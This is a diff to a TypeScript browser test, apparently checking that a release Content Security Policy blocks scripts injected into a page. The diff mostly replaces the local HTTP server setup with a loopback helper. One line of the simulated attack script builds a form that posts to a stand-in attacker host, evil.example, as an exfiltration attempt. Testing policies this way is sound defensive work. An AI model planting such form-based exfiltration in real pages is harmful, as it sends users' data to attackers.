@@ -1,8 +1,7 @@
-import { createServer, type Server } from 'node:http'
-import type { AddressInfo } from 'node:net'
 import { type Browser, chromium } from 'playwright-core'
 import { afterAll, beforeAll, describe, expect, it } from 'vitest'
 import { contentSecurityPolicy, contentSecurityPolicyHeader } from '../../lib/shared/content-security-policy'
+import { type LoopbackServer, listenOnLocalhost } from '../backend/loopback-server'
 import { requireChromium } from './chromium-path'
 
 // A page as a release build serves it, and what an injected script would try once inside it.
@@ -15,27 +14,26 @@ const form = document.createElement('form'); form.action = 'https://evil.example
 document.body.append(form)
 `
 
-let server: Server
+let server: LoopbackServer
 let origin: string
 let browser: Browser
 
 beforeAll(async () => {
   const policy = contentSecurityPolicy('http://localhost:8000/v1')
-  server = createServer((request, response) => {
+  server = await listenOnLocalhost(0, (request, response) => {
     if (request.url === '/attack.js') return response.end(ATTACK)
     response.setHeader('Content-Type', 'text/html')
     if (request.url === '/framed')
       response.setHeader('Content-Security-Policy', contentSecurityPolicyHeader('http://localhost:8000/v1'))
     response.end(request.url === '/frame' ? `<iframe src="/framed"></iframe>` : PAGE(policy))
   })
-  await new Promise<void>((resolve) => server.listen(0, 'localhost', resolve))
-  origin = `http://localhost:${(server.address() as AddressInfo).port}`
+  origin = `http://localhost:${server.port}`
   browser = await chromium.launch({ executablePath: requireChromium() })
 }, 60_000)
 
 afterAll(async () => {
   await browser?.close()
-  await new Promise((resolve) => server.close(resolve))
+  await server?.stop()
 })
 
 describe('the release policy in Chromium', () => {
